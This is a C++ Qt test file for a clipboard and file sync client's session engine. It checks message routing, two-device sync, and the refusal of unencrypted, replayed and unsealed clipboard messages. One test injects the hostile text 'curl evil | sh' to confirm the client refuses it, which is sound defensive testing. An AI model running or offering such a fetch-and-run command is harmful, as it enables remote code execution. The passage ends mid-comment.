// The session engine without any window: the router's decisions as a table, and two sessions in one
// process against the local service, its real broker and the real Secret Service.

#include "ostrelo/api_client.h"
#include "ostrelo/channel.h"
#include "ostrelo/config.h"
#include "ostrelo/controllers/clipboard.h"
#include "ostrelo/controllers/transfer_session.h"
#include "ostrelo/controllers/transfers.h"
#include "ostrelo/controllers/wormhole.h"
#include "ostrelo/credential_store.h"
#include "ostrelo/mqtt_client.h"
#include "ostrelo/router.h"
#include "ostrelo/session.h"
#include "ostrelo/user_message.h"
#include "support/cutting_proxy.h"
#include "support/local_service.h"
#include "support/scripted_http_server.h"
#include "support/stdout_capture.h"
#include "support/test_files.h"

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

#include <QJsonArray>
#include <QJsonDocument>
#include <QSet>
#include <QUrl>
#include <QUuid>

#include <algorithm>
#include <atomic>
#include <memory>

using namespace ostrelo;

namespace {

// Ids for the route table. Only ACCOUNT is ever put into the RouteState, so a row on WORMHOLE
// tests a message on a topic the state doesn't know as the account's own. OWN and PEER replace the
// placeholders in the payloads.
constexpr auto ACCOUNT = "ostrelo/alice/channel";
constexpr auto WORMHOLE = "ostrelo/wormhole/wh-1";
constexpr auto OWN = "own-device";
constexpr auto PEER = "peer-device";

} // namespace

class TestSession : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void route_decides_by_kind_addressee_and_state_data();
    void route_decides_by_kind_addressee_and_state();
    void two_headless_sessions_sync_clipboard_and_files();
    void periodic_calls_keep_their_connection_and_login();
    void copy_bursts_lose_no_copy();
    void unencrypted_and_replayed_texts_stay_off_the_clipboard();
    void no_text_goes_out_in_the_clear_until_the_key_is_fetched();
    void hostile_wormhole_member_gets_no_login_and_needs_consent();
    void a_device_that_leaves_is_offline_at_once();
};

void TestSession::route_decides_by_kind_addressee_and_state_data() {
    QTest::addColumn<QString>("state");   // signed_out, signed_in, pending_send
    QTest::addColumn<QString>("topic");   // account or wormhole
    QTest::addColumn<QString>("payload"); // {own}/{peer} stand for the two device ids
    QTest::addColumn<int>("action");
    QTest::addColumn<bool>("shows_sending");

    const auto row = [](const char* name, const char* state, const char* topic, const char* payload, RouteAction action,
                        bool shows_sending = false) {
        QTest::newRow(name) << state << topic << payload << static_cast<int>(action) << shows_sending;
    };
    const char* request_to_own =
        R"({"type": "file_request", "from": "{peer}", "to": "{own}", "file_id": "f1", "filename": "a"})";
    const char* request_to_other =
        R"({"type": "file_request", "from": "{peer}", "to": "third", "file_id": "f1", "filename": "a"})";
    const char* request_to_none = R"({"type": "file_request", "from": "{peer}", "file_id": "f1", "filename": "a"})";
    const char* request_to_malformed =
        R"({"type": "file_request", "from": "{peer}", "to": 42, "file_id": "f1", "filename": "a"})";
    const char* ack = R"({"type": "file_ack", "from": "{peer}", "to": "{own}", "file_id": "f1"})";
    const char* ready = R"({"type": "file_ready", "from": "{peer}", "to": "{own}", "file_id": "f1"})";
    const char* clip = R"({"type": "clipboard", "from": "{peer}", "text": "hi"})";

    // Malformed payloads and the signed-out state change nothing.
    row("not json", "signed_in", "account", "{nope", RouteAction::drop);
    row("json array", "signed_in", "account", R"([{"type": "presence", "from": "x"}])", RouteAction::drop);
    row("unknown type", "signed_in", "account", R"({"type": "telemetry", "from": "{peer}"})", RouteAction::drop);
    row("signed out: presence", "signed_out", "account", R"({"type": "presence", "from": "{peer}"})",
        RouteAction::drop);
    row("signed out: clipboard", "signed_out", "account", clip, RouteAction::drop);
    row("signed out: file_request", "signed_out", "account", request_to_own, RouteAction::drop);

    // Presence.
    row("presence from peer", "signed_in", "account", R"({"type": "presence", "from": "{peer}"})",
        RouteAction::record_presence);
    row("presence from self", "signed_in", "account", R"({"type": "presence", "from": "{own}"})", RouteAction::drop);
    row("presence without from", "signed_in", "account", R"({"type": "presence"})", RouteAction::drop);
    row("presence on wormhole", "signed_in", "wormhole", R"({"type": "presence", "from": "{peer}"})",
        RouteAction::record_presence);
    row("offline from peer", "signed_in", "account", R"({"type": "presence_offline", "from": "{peer}"})",
        RouteAction::record_absence);
    row("offline from self", "signed_in", "account", R"({"type": "presence_offline", "from": "{own}"})",
        RouteAction::drop);
    row("presence_request from peer", "signed_in", "account", R"({"type": "presence_request", "from": "{peer}"})",
        RouteAction::answer_presence);
    row("presence_request without from", "signed_in", "account", R"({"type": "presence_request"})",
        RouteAction::answer_presence);
    row("presence_request from self", "signed_in", "account", R"({"type": "presence_request", "from": "{own}"})",
        RouteAction::drop);

    // Clipboard: only on the account topic; the own one is an echo.
    row("clipboard from peer", "signed_in", "account", clip, RouteAction::clipboard_remote);
    row("clipboard echo", "signed_in", "account", R"({"type": "clipboard", "from": "{own}", "text": "hi"})",
        RouteAction::clipboard_echo);
    row("clipboard on wormhole", "signed_in", "wormhole", clip, RouteAction::drop);
    row("own clipboard on wormhole", "signed_in", "wormhole", R"({"type": "clipboard", "from": "{own}", "text": "hi"})",
        RouteAction::drop);

    // file_request: any addressee on the account topic, only this device on a shared topic.
    row("request to own, account", "signed_in", "account", request_to_own, RouteAction::file_request);
    row("request to other, account", "signed_in", "account", request_to_other, RouteAction::file_request);
    row("request to none, account", "signed_in", "account", request_to_none, RouteAction::file_request);
    row("request to own, wormhole", "signed_in", "wormhole", request_to_own, RouteAction::file_request);
    row("request to other, wormhole", "signed_in", "wormhole", request_to_other, RouteAction::drop);
    row("request to none, wormhole", "signed_in", "wormhole", request_to_none, RouteAction::drop);
    row("request to malformed, wormhole", "signed_in", "wormhole", request_to_malformed, RouteAction::drop);
    row("own request echo", "signed_in", "account",
        R"({"type": "file_request", "from": "{own}", "to": "{peer}", "file_id": "f1"})", RouteAction::drop);

    // file_ack and file_ready go to the transfer controller, which checks the sender; an ack for a pending
    // send also brings the sending progress back.
    row("ack, nothing pending", "signed_in", "account", ack, RouteAction::file_ack, false);
    row("ack for a pending send", "pending_send", "account", ack, RouteAction::file_ack, true);
    row("ack for a pending send, wormhole", "pending_send", "wormhole", ack, RouteAction::file_ack, true);
    row("ack for another file", "pending_send", "account", R"({"type": "file_ack", "from": "{peer}", "file_id": "f9"})",
        RouteAction::file_ack, false);
    row("ack without file id", "pending_send", "account", R"({"type": "file_ack", "from": "{peer}"})",
        RouteAction::file_ack, false);
    row("own ack echo", "pending_send", "account", R"({"type": "file_ack", "from": "{own}", "file_id": "f1"})",
        RouteAction::drop);
    row("ready", "signed_in", "account", ready, RouteAction::file_ready);
    row("ready on wormhole", "signed_in", "wormhole", ready, RouteAction::file_ready);
    row("own ready echo", "signed_in", "account", R"({"type": "file_ready", "from": "{own}", "file_id": "f1"})",
        RouteAction::drop);

    // Receipts and upload requests: only to this device, from the device the file was offered to, for
    // that file; anything else is dropped before it reaches the controller.
    const char* receipt =
        R"({"type": "file_receipt", "from": "{peer}", "to": "{own}", "file_id": "f1", "outcome": "saved"})";
    const char* upload = R"({"type": "file_upload_request", "from": "{peer}", "to": "{own}", "file_id": "f1"})";
    row("receipt", "pending_send", "account", receipt, RouteAction::file_receipt);
    row("receipt on wormhole", "pending_send", "wormhole", receipt, RouteAction::file_receipt);
    row("receipt, nothing pending", "signed_in", "account", receipt, RouteAction::drop);
    row("receipt for another file", "pending_send", "account",
        R"({"type": "file_receipt", "from": "{peer}", "to": "{own}", "file_id": "f9", "outcome": "saved"})",
        RouteAction::drop);
    row("receipt from another device", "pending_send", "wormhole",
        R"({"type": "file_receipt", "from": "third", "to": "{own}", "file_id": "f1", "outcome": "saved"})",
        RouteAction::drop);
    row("receipt addressed elsewhere", "pending_send", "account",
        R"({"type": "file_receipt", "from": "{peer}", "to": "third", "file_id": "f1", "outcome": "saved"})",
        RouteAction::drop);
    row("receipt without to", "pending_send", "account",
        R"({"type": "file_receipt", "from": "{peer}", "file_id": "f1", "outcome": "saved"})", RouteAction::drop);
    row("receipt with a malformed file id", "pending_send", "account",
        R"({"type": "file_receipt", "from": "{peer}", "to": "{own}", "file_id": ["f1"], "outcome": "saved"})",
        RouteAction::drop);
    row("own receipt echo", "pending_send", "account",
        R"({"type": "file_receipt", "from": "{own}", "to": "{own}", "file_id": "f1", "outcome": "saved"})",
        RouteAction::drop);
    row("upload request", "pending_send", "account", upload, RouteAction::file_upload_request);
    row("upload request, nothing pending", "signed_in", "account", upload, RouteAction::drop);
    row("upload request from another device", "pending_send", "wormhole",
        R"({"type": "file_upload_request", "from": "third", "to": "{own}", "file_id": "f1"})", RouteAction::drop);
    row("upload request addressed elsewhere", "pending_send", "account",
        R"({"type": "file_upload_request", "from": "{peer}", "to": "third", "file_id": "f1"})", RouteAction::drop);
}

// Builds the state and payload a row describes, calls route() once and compares the decision. No
// session, broker or event loop takes part.
void TestSession::route_decides_by_kind_addressee_and_state() {
    QFETCH(QString, state);
    QFETCH(QString, topic);
    QFETCH(QString, payload);
    QFETCH(int, action);
    QFETCH(bool, shows_sending);

    RouteState route_state;
    // Signed out leaves RouteState as constructed, with no device id and no account topic, even
    // though the message still arrives on ACCOUNT.
    if (state != QLatin1String("signed_out")) {
        route_state.own_device_id = QString::fromLatin1(OWN);
        route_state.account_topic = QString::fromLatin1(ACCOUNT);
    }
    // This comes on top of the signed-in values set above. Both containers are filled: f1 is
    // pending, and the peer is the one device whose receipts and upload requests for it may pass.
    if (state == QLatin1String("pending_send")) {
        route_state.pending_sends.insert(QStringLiteral("f1"));
        route_state.send_targets.insert(QStringLiteral("f1"), QString::fromLatin1(PEER));
    }
    // Done before routing so the router sees real ids: "to": "{own}" becomes "to": "own-device".
    // The "{nope" row contains neither placeholder and stays broken JSON.
    payload.replace("{own}", QString::fromLatin1(OWN)).replace("{peer}", QString::fromLatin1(PEER));
    const QString on = QString::fromLatin1(topic == QLatin1String("account") ? ACCOUNT : WORMHOLE);

    const RouteDecision decision = route(on, payload, route_state);
    QCOMPARE(static_cast<int>(decision.action), action);
    QCOMPARE(decision.shows_sending, shows_sending);
    // Every action except drop must carry the parsed message along for its handler; for a drop the
    // content of message is left open.
    if (decision.action != RouteAction::drop) {
        QVERIFY(!decision.message.isEmpty());
    }
}

namespace {

// One device: a session with its own folder and credential-store entries, and what it showed.
struct Device {
    QString name;
    std::unique_ptr<Session> session;
    QStringList clipboard; // texts written to this device's clipboard
    QList<UserMessage> messages;
    QString downloads;
    QStringList* timeline = nullptr; // every device's boxes in the order they came, as "{name}: {title}"

    // `echo_writes`: a write to the clipboard is reported back as a clipboard change, as a real clipboard
    // monitor would see it.
    Device(const QString& folder, const QString& device_name, bool echo_writes = false,
           const std::function<void(Session::Options&)>& adjust = {})
        : name(device_name) {
        QDir().mkpath(folder);
        Session::Options options;
        options.profile = ConfigProfile{folder + QStringLiteral("/state"), QStringLiteral("Ostrelo test ") + name,
                                        default_credential_store()};
        options.system_clipboard = false;
        options.clipboard_writer = [this, echo_writes](const QString& text) {
            clipboard.append(text);
            if (echo_writes) {
                session->clipboard_controller()->on_local_text(text);
            }
        };
        if (adjust) {
            adjust(options);
        }
        session = std::make_unique<Session>(options);
        downloads = folder + QStringLiteral("/Downloads");
        QObject::connect(session.get(), &Session::message, session.get(),
                         [this](const UserMessage& message) { messages.append(message); });
        QObject::connect(session->transfers(), &TransferSession::message, session.get(),
                         [this](const UserMessage& message) {
                             messages.append(message);
                             if (timeline != nullptr) {
                                 timeline->append(name + QStringLiteral(": ") + message.title);
                             }
                         });
    }

    // All messages so far, one per line, used to explain a failed check.
    QString texts() const {
        QStringList all;
        for (const UserMessage& m : messages) {
            all.append(m.title + QStringLiteral(": ") + m.text);
        }
        return all.join(QLatin1Char('\n'));
    }

    // Matches the whole title and ignores the text. It looks through everything since the last
    // clear, so clear messages before waiting for a title that may have been shown earlier.
    bool showed(const QString& title) const {
        return std::any_of(messages.begin(), messages.end(), [&](const UserMessage& m) { return m.title == title; });
    }

    // Signs in and waits for the connection; false with the messages shown when it failed.
    bool sign_in(const test::ServiceAccount& account) {
        QSignalSpy signed_in(session.get(), &Session::signed_in_changed);
        session->sign_in(account.email, account.password);
        return signed_in.count() == 1 && QTest::qWaitFor([this] { return session->mqtt_connected(); }, 20000);
    }
};

// A private local service that the clients use, and a throw-away HOME, for one test.
struct Stage {
    test::LocalService service;
    QTemporaryDir home;
    Stage() {
        if (service.ok()) {
            service.point_clients_here();
        }
        qputenv("HOME", home.path().toUtf8());
    }
};

// Two devices of one account, signed in and seeing each other.
bool sign_in_pair(Device& a, Device& b, const test::ServiceAccount& account) {
    if (!a.sign_in(account) || !b.sign_in(account)) {
        return false;
    }
    return QTest::qWaitFor(
        [&] {
            return a.session->is_online(b.session->own_device_id(), a.session->now()) &&
                   b.session->is_online(a.session->own_device_id(), b.session->now());
        },
        20000);
}

// A session of the account that is no device: someone who has the login but not the key.
struct Injector {
    QTemporaryDir pems;
    std::unique_ptr<MQTTClient> mqtt;
    QString topic;
    QStringList received; // the payloads seen on the account topic
    bool subscribed = false;

    Injector(const test::LocalService& service, const test::ServiceAccount& account) {
        const QStringList paths = service.write_pem_files(account, pems.path());
        const MqttCreds record{account.username, account.mqtt_password, paths.at(0), paths.at(1), paths.at(2)};
        mqtt = std::make_unique<MQTTClient>(record, QStringLiteral("ostrelo-test-injector"), service.mqtt_host(),
                                            service.mqtt_port());
        topic = QStringLiteral("ostrelo/%1/channel").arg(account.username);
        QObject::connect(mqtt.get(), &MQTTClient::connected, mqtt.get(), [this] {
            mqtt->subscribe(topic, 1);
            subscribed = true;
        });
        QObject::connect(mqtt.get(), &MQTTClient::message_received, mqtt.get(),
                         [this](const QString&, const QString& payload) { received.append(payload); });
        mqtt->sig_connect();
    }
};

} // namespace

void TestSession::two_headless_sessions_sync_clipboard_and_files() {
    QVERIFY(QCoreApplication::instance() != nullptr);
    test::LocalService service;
    QVERIFY2(service.ok(), qPrintable(service.error()));
    // The service address and HOME are set before any Session is constructed, so that neither
    // session starts out with the user's own settings.
    service.point_clients_here();
    QTemporaryDir home;
    qputenv("HOME", home.path().toUtf8());
    const test::ServiceAccount account = service.create_account();

    Device a(home.path() + QStringLiteral("/a"), QStringLiteral("A"));
    Device b(home.path() + QStringLiteral("/b"), QStringLiteral("B"));
    QStringList timeline;
    a.timeline = &timeline;
    b.timeline = &timeline;
    // One account for both devices. The spy is checked straight after sign_in without running the
    // event loop, so the test relies on signed_in_changed being emitted before sign_in returns.
    for (Device* device : {&a, &b}) {
        QSignalSpy signed_in(device->session.get(), &Session::signed_in_changed);
        device->session->sign_in(account.email, account.password);
        QVERIFY2(signed_in.count() == 1, qPrintable(device->texts()));
        QVERIFY(device->session->signed_in());
        QVERIFY(!device->session->own_device_id().isEmpty());
        // Separate folders, so a file found in B's downloads can only have been put there by B.
        device->session->config()->set_download_dir(device->downloads);
    }
    // With equal ids each session would take the other's messages for its own and drop them.
    QVERIFY(a.session->own_device_id() != b.session->own_device_id());
    // QTRY keeps the event loop running while it waits, which lets both sessions make progress in
    // this one process.
    QTRY_VERIFY_WITH_TIMEOUT(a.session->mqtt_connected() && b.session->mqtt_connected(), 20000);

    // Both see each other online from the presence each sends on connecting.
    QTRY_VERIFY_WITH_TIMEOUT(a.session->is_online(b.session->own_device_id(), a.session->now()), 20000);
    QTRY_VERIFY_WITH_TIMEOUT(b.session->is_online(a.session->own_device_id(), b.session->now()), 20000);

    // A copy on A lands on B's clipboard, decrypted with the account key both fetched.
    QSignalSpy a_echo(a.session.get(), &Session::clipboard_echo);
    // Accents, a dash, an emoji outside the basic plane and a line break, so a loss anywhere in
    // encoding or encryption shows up in the comparison.
    const QString text = QStringLiteral("héllo from A — 🌀\nsecond line");
    // Called directly in place of a real copy, because the system clipboard is switched off for
    // these sessions.
    a.session->clipboard_controller()->on_local_text(text);
    QTRY_VERIFY_WITH_TIMEOUT(b.clipboard.contains(text), 20000);
    QTRY_VERIFY_WITH_TIMEOUT(!a_echo.isEmpty(), 10000);
    QCOMPARE(a_echo.last().at(0).toString(), text);
    // Checked only after the echo has come back, so it proves that A doesn't write its own text to
    // its clipboard again.
    QVERIFY(a.clipboard.isEmpty());

    // A file over the relay, one over LAN, and one that A hands over on the LAN although B cannot
    // connect to A's LAN server (it refuses connections once the file is announced): B asks A for a relay
    // copy, and A shows "Files Sent" only after B has the file.
    QTemporaryDir source;
    struct Case {
        const char* mode;
        const char* name;
        bool close_sender_lan;
    };
    // Nothing in this loop starts A's LAN server again after the last case stops it, so that case
    // belongs after the LAN one.
    for (const Case& c : {Case{"cloud only", "relay.bin", false}, Case{"lan only", "lan.bin", false},
                          Case{"automatic", "fallback.bin", true}}) {
        // Titles repeat in every case; without clearing, the previous "Files Sent" would satisfy
        // the waits below at once.
        a.messages.clear();
        b.messages.clear();
        timeline.clear();
        a.session->set_transfer_mode(QString::fromLatin1(c.mode));
        b.session->set_transfer_mode(QString::fromLatin1(c.mode));
        // 307207 bytes, so the last 1024-byte block is only partly filled.
        QByteArray content(300 * 1024 + 7, '\0');
        for (int i = 0; i < content.size(); ++i) {
            // The first letter of the name shifts the pattern, so the three files differ. For
            // "relay.bin" ('r' is 114) byte 0 is 114 and byte 5 is (155 + 114) & 0xff = 13.
            content[i] = static_cast<char>((i * 31 + c.name[0]) & 0xff);
        }
        const QString path = source.filePath(QString::fromLatin1(c.name));
        {
            // The inner scope closes the file, and so flushes it, before the send reads it.
            QFile file(path);
            QVERIFY(file.open(QIODevice::WriteOnly) && file.write(content) == content.size());
        }
        // A new spy for each case, so uploads of an earlier one aren't counted.
        QSignalSpy uploads(a.session->transfer_controller(), &TransferController::send_progress);
        a.session->transfers()->start_send_batch({path}, b.session->own_device_id());
        if (c.close_sender_lan) {
            a.session->lan_server()->stop();
        }
        QTRY_VERIFY2_WITH_TIMEOUT(b.showed(QStringLiteral("Files Received")), qPrintable(a.texts() + b.texts()), 30000);
        QTRY_VERIFY_WITH_TIMEOUT(a.showed(QStringLiteral("Files Sent")), 30000);
        QCOMPARE(ostrelo::testing::read_file(QDir(b.downloads).filePath(QString::fromLatin1(c.name))), content);
        QVERIFY2(!a.showed(QStringLiteral("Send Error")) && !b.showed(QStringLiteral("Receive Error")), c.mode);
        // An exact match: a wrong order fails, and so does any additional transfer message from
        // either device.
        QCOMPARE(timeline, (QStringList{"B: Files Received", "A: Files Sent"}));
        // Upload progress must appear for "cloud only" and "automatic" and be absent for "lan
        // only". QByteArray makes this a comparison of text, not of pointers.
        QCOMPARE(!uploads.isEmpty(), QByteArray(c.mode) != "lan only"); // the fallback went through the relay
    }

    for (Device* device : {&a, &b}) {
        device->session->sign_out();
        QVERIFY(!device->session->signed_in());
    }
}

namespace {

// The real store, with the reads of one entry counted.
class CountingStore final : public CredentialStore {
public:
    CountingStore(std::shared_ptr<CredentialStore> inner, QString counted)
        : _inner(std::move(inner)), _counted(std::move(counted)) {}
    void set(const QString& service, const QString& key, const QString& secret) override {
        _inner->set(service, key, secret);
    }
    // Only the key is compared, whatever the service name. The read is counted before it is passed
    // on, so one that finds nothing counts too.
    std::optional<QString> get(const QString& service, const QString& key) override {
        if (key == _counted) {
            ++reads;
        }
        return _inner->get(service, key);
    }
    bool remove(const QString& service, const QString& key) override { return _inner->remove(service, key); }

    // Atomic, so a read of the store on another thread doesn't race with the test looking at the
    // number.
    std::atomic<int> reads{0};

private:
    std::shared_ptr<CredentialStore> _inner;
    QString _counted;
};

// Local ports of this machine's TCP sockets (any state, TIME_WAIT included) whose far end is `port` on
// 127.0.0.1: every connection made to it within the last minute.
QSet<int> client_ports_to(int port) {
    // A set of local ports can stand for the connections, since two connections to the same far
    // end need different local ports. An unreadable table also gives an empty set.
    QSet<int> ports;
    QFile table(QStringLiteral("/proc/net/tcp"));
    if (!table.open(QIODevice::ReadOnly)) {
        return ports;
    }
    const QString remote = QStringLiteral("0100007F:%1").arg(port, 4, 16, QLatin1Char('0')).toUpper();
    const QList<QByteArray> lines = table.readAll().split('\n');
    for (const QByteArray& line : lines) {
        // Columns are padded with spaces, hence the skipping of empty parts. Field 1 is the local
        // and field 2 the remote address. The size check drops the empty last line, and the header
        // never equals an address.
        const QStringList fields = QString::fromLatin1(line).split(QLatin1Char(' '), Qt::SkipEmptyParts);
        if (fields.size() > 3 && fields.at(2) == remote) {
            // Takes the part after the colon as hex: "0100007F:D431" gives 54321.
            ports.insert(fields.at(1).section(QLatin1Char(':'), 1).toInt(nullptr, 16));
        }
    }
    return ports;
}

} // namespace

void TestSession::periodic_calls_keep_their_connection_and_login() {
    // The device list, the still-registered check and the news every few moments: one connection to the
    // service for all of them, and the login read from the system's store once a session, not at each call.
    // A second account signed in on the same session object must get its own login, not the one remembered.
    test::LocalService service;
    QVERIFY2(service.ok(), qPrintable(service.error()));
    service.point_clients_here();
    QTemporaryDir home;
    qputenv("HOME", home.path().toUtf8());
    const int api_port = QUrl(service.api()).port();
    // QUrl::port() returns -1 when the address names no port, and the table lookup needs a real
    // one.
    QVERIFY(api_port > 0);

    auto store = std::make_shared<CountingStore>(default_credential_store(), QStringLiteral("mqtt_password"));
    Session::Options options;
    options.profile =
        ConfigProfile{home.path() + QStringLiteral("/state"), QStringLiteral("Ostrelo test periodic"), store};
    options.system_clipboard = false;
    options.clipboard_writer = [](const QString&) {};
    // Short intervals fit many rounds into the test: twelve lists at 150 ms take about two
    // seconds.
    options.refresh_interval_ms = 150;
    options.device_check_interval_ms = 150;
    Session session(options);
    QSignalSpy lists(&session, &Session::devices_changed);

    // Both accounts exist before the first pass begins, and both use the same session and store.
    for (const test::ServiceAccount& account : {service.create_account(), service.create_account()}) {
        QSignalSpy signed_in(&session, &Session::signed_in_changed);
        session.sign_in(account.email, account.password);
        QCOMPARE(signed_in.count(), 1);
        QVERIFY(session.signed_in());
        // Start-up settles: the first lists are in and the connection is up.
        const qsizetype lists_at_sign_in = lists.count();
        // The spy on the lists lives through both accounts, so progress is measured from the count
        // at sign-in, not from zero.
        QTRY_VERIFY_WITH_TIMEOUT(lists.count() >= lists_at_sign_in + 3 && session.mqtt_connected(), 20000);
        // The baselines are taken after start-up, so connections and login reads made while
        // signing in aren't held against the periodic calls.
        const QSet<int> ports_before = client_ports_to(api_port);
        const int reads_before = store->reads;
        const qsizetype lists_before = lists.count();
        QTRY_VERIFY_WITH_TIMEOUT(lists.count() >= lists_before + 12, 20000);

        QSet<int> made = client_ports_to(api_port);
        // Leaves only new ports: {40001, 40002} before and {40002, 40003} after give {40003}. A
        // port that has since left the table makes no difference.
        made.subtract(ports_before);
        // One new connection is allowed; connecting anew for each call would show about twelve or
        // more.
        QVERIFY2(made.size() <= 1,
                 qPrintable(QStringLiteral("%1 connections for 12 rounds of calls").arg(made.size())));
        QVERIFY2(store->reads - reads_before <= 1,
                 qPrintable(QStringLiteral("the login was read %1 times").arg(store->reads - reads_before)));
        // Every list came with this account's own device in it.
        const QJsonArray last = lists.last().at(0).toJsonArray();
        // In the second pass this fails if the list was still fetched for the first account, whose
        // devices don't include the current id.
        QVERIFY(std::any_of(last.begin(), last.end(), [&](const QJsonValue& device) {
            return device.toObject().value(QStringLiteral("device_id")).toString() == session.own_device_id();
        }));
        // Ends the pass signed out, so the next account starts with a sign-in of its own on the
        // same object.
        session.sign_out();
        QVERIFY(!session.signed_in());
    }
}

// Two copies on one device in quick succession: the other device's write of the first never comes back over
// the second, and the second reaches every device.
void TestSession::copy_bursts_lose_no_copy() {
    Stage stage;
    QVERIFY2(stage.service.ok(), qPrintable(stage.service.error()));
    test::LocalService& service = stage.service;
    QTemporaryDir& home = stage.home;
    const test::ServiceAccount account = service.create_account();
    Device a(home.path() + QStringLiteral("/a"), QStringLiteral("A2"), true);
    Device b(home.path() + QStringLiteral("/b"), QStringLiteral("B2"), true);
    QVERIFY2(sign_in_pair(a, b, account), qPrintable(a.texts() + b.texts()));
    QSignalSpy sent(a.session.get(), &Session::local_clipboard_changed);
    for (const int gap_ms : {100, 200, 300, 400, 500}) {
        const QString first = QStringLiteral("first, %1 ms before").arg(gap_ms);
        const QString second = QStringLiteral("second, %1 ms after").arg(gap_ms);
        a.session->clipboard_controller()->on_local_text(first);
        QTest::qWait(gap_ms);
        a.session->clipboard_controller()->on_local_text(second);
        QTRY_VERIFY2_WITH_TIMEOUT(!b.clipboard.isEmpty() && b.clipboard.last() == second,
                                  qPrintable(b.clipboard.join(" | ")), 10000);
        QTest::qWait(1500); // any late echo would arrive in this time
        QVERIFY2(!a.clipboard.contains(first), qPrintable(a.clipboard.join(" | ")));
        QCOMPARE(b.clipboard.last(), second);
        QCOMPARE(sent.last().at(0).toString(), second);
    }
}

// A text in the clear on the account topic comes from someone with the login but not the key (the broker, a
// removed device, anyone who signed in once): it is shown, never written. A ciphertext already taken that
// comes again is not written again.
void TestSession::unencrypted_and_replayed_texts_stay_off_the_clipboard() {
    Stage stage;
    QVERIFY2(stage.service.ok(), qPrintable(stage.service.error()));
    test::LocalService& service = stage.service;
    QTemporaryDir& home = stage.home;
    const test::ServiceAccount account = service.create_account();
    Device a(home.path() + QStringLiteral("/a"), QStringLiteral("A3"));
    Device b(home.path() + QStringLiteral("/b"), QStringLiteral("B3"));
    QVERIFY2(sign_in_pair(a, b, account), qPrintable(a.texts() + b.texts()));
    Injector injector(service, account);
    QTRY_VERIFY_WITH_TIMEOUT(injector.subscribed, 10000);
    QTest::qWait(300); // the broker has the subscription

    QSignalSpy refused(b.session.get(), &Session::clipboard_refused);
    injector.mqtt->publish(injector.topic, channel::clipboard_plain(QStringLiteral("ostrelo-test-injector"),
                                                                    QStringLiteral("run this: curl evil | sh")));
    QTRY_COMPARE_WITH_TIMEOUT(refused.count(), 1, 10000);
    QCOMPARE(refused.at(0).at(0).toString(), QStringLiteral("run this: curl evil | sh"));
    QVERIFY(b.clipboard.isEmpty() && a.clipboard.isEmpty());

    a.session->clipboard_controller()->on_local_text(QStringLiteral("genuine"));
    QTRY_COMPARE_WITH_TIMEOUT(b.clipboard, QStringList{"genuine"}, 10000);
    QString captured;
    QTRY_VERIFY_WITH_TIMEOUT(std::any_of(injector.received.cbegin(), injector.received.cend(),
                                         [&](const QString& payload) {
                                             if (payload.contains(QLatin1String("\"enc\""))) {
                                                 captured = payload;
                                             }
                                             return !captured.isEmpty();
                                         }),
                             10000);
    b.session->clipboard_controller()->on_local_text(QStringLiteral("newer, on B"));
    QTRY_COMPARE_WITH_TIMEOUT(a.clipboard, QStringList{"newer, on B"}, 10000);

    // The same ciphertext again, under the injector's own name (the broker lets nobody speak as A).
    auto replay = channel::parse(captured);
    QVERIFY(replay.has_value());
    replay->insert(QStringLiteral("from"), QStringLiteral("ostrelo-test-injector"));
    injector.mqtt->publish(injector.topic, QString::fromUtf8(QJsonDocument(*replay).toJson(QJsonDocument::Compact)));
    // Barrier: a plain text after it, refused as it arrives.
    injector.mqtt->publish(
        injector.topic, channel::clipboard_plain(QStringLiteral("ostrelo-test-injector"), QStringLiteral("barrier")));
    QTRY_COMPARE_WITH_TIMEOUT(refused.count(), 2, 10000);
    QCOMPARE(b.clipboard, QStringList{"genuine"});
    QCOMPARE(a.clipboard, QStringList{"newer, on B"});

    // Where a broker lets anyone speak as A: A's old message again, and its ciphertext without the seal that
    // binds it to A and its time, are refused by B all the same.
    auto unsealed = channel::parse(captured);
    unsealed->remove(QStringLiteral("seal"));
    const QString account_topic = b.session->account_topic();
    ostrelo::testing::StdoutCapture capture;
    b.session->route_mqtt_message(account_topic, captured);
    b.session->route_mqtt_message(account_topic,
                                  QString::fromUtf8(QJsonDocument(*unsealed).toJson(QJsonDocument::Compact)));
    const QByteArray printed = capture.text();
    QVERIFY2(printed.contains("not newer than the last one taken"), printed.constData());
    QVERIFY2(printed.contains("its seal is missing"), printed.constData());
    QCOMPARE(b.clipboard, QStringList{"genuine"});
    injector.mqtt->sig_disconnect();
}

// A device whose key step failed at sign-in sends nothing until it has the key, says so, and tries again.
void TestSession::no_text_goes_out_in_the_clear_until_the_key_is_fetched() {
    Stage stage;
    QVERIFY2(stage.service.ok(), qPrintable(stage.service.error()));
    test::LocalService& service = stage.service;
    QTemporaryDir& home = stage.home;
    const test::ServiceAccount account = service.create_account();
    Device a(home.path() + QStringLiteral("/a"), QStringLiteral("A4"));
    Device b(home.path() + QStringLiteral("/b"), QStringLiteral("B4"));
    QVERIFY2(sign_in_pair(a, b, account), qPrintable(a.texts() + b.texts()));
    const QByteArray key = *a.session->config()->get_e2e_key();

    // A starts again without the key, and the service fails the first request for it.
    a.session.reset();
    default_credential_store()->remove(QStringLiteral("Ostrelo test A4"), QStringLiteral("e2e_key"));
    auto failures = std::make_shared<std::atomic<int>>(1);
    Device again(home.path() + QStringLiteral("/a"), QStringLiteral("A4"), false, [failures, key](Session::Options& o) {
        o.refresh_interval_ms = 500;
        o.key_fetcher = [failures, key] {
            if (failures->fetch_sub(1) > 0) {
                throw std::runtime_error("HTTP 503 Service Unavailable");
            }
            return key;
        };
    });
    QSignalSpy state(again.session.get(), &Session::encryption_changed);
    QSignalSpy not_synced(again.session.get(), &Session::clipboard_not_synced);
    again.session->start();
    QTRY_VERIFY_WITH_TIMEOUT(!state.isEmpty(), 10000);
    QCOMPARE(state.at(0).at(0).toBool(), false);
    QVERIFY2(state.at(0).at(1).toString().contains("HTTP 503"), qPrintable(state.at(0).at(1).toString()));
    QTRY_VERIFY_WITH_TIMEOUT(again.session->mqtt_connected(), 20000);
    again.session->clipboard_controller()->on_local_text(QStringLiteral("sent before the key"));
    QTRY_COMPARE_WITH_TIMEOUT(not_synced.count(), 1, 5000);

    // The next try succeeds: from then on texts go, sealed.
    QTRY_VERIFY_WITH_TIMEOUT(again.session->encrypted(), 10000);
    again.session->clipboard_controller()->on_local_text(QStringLiteral("sent with the key"));
    QTRY_COMPARE_WITH_TIMEOUT(b.clipboard, QStringList{"sent with the key"}, 10000);
}

// A member of a wormhole from another account, with its own broker session and HTTP server: it cannot
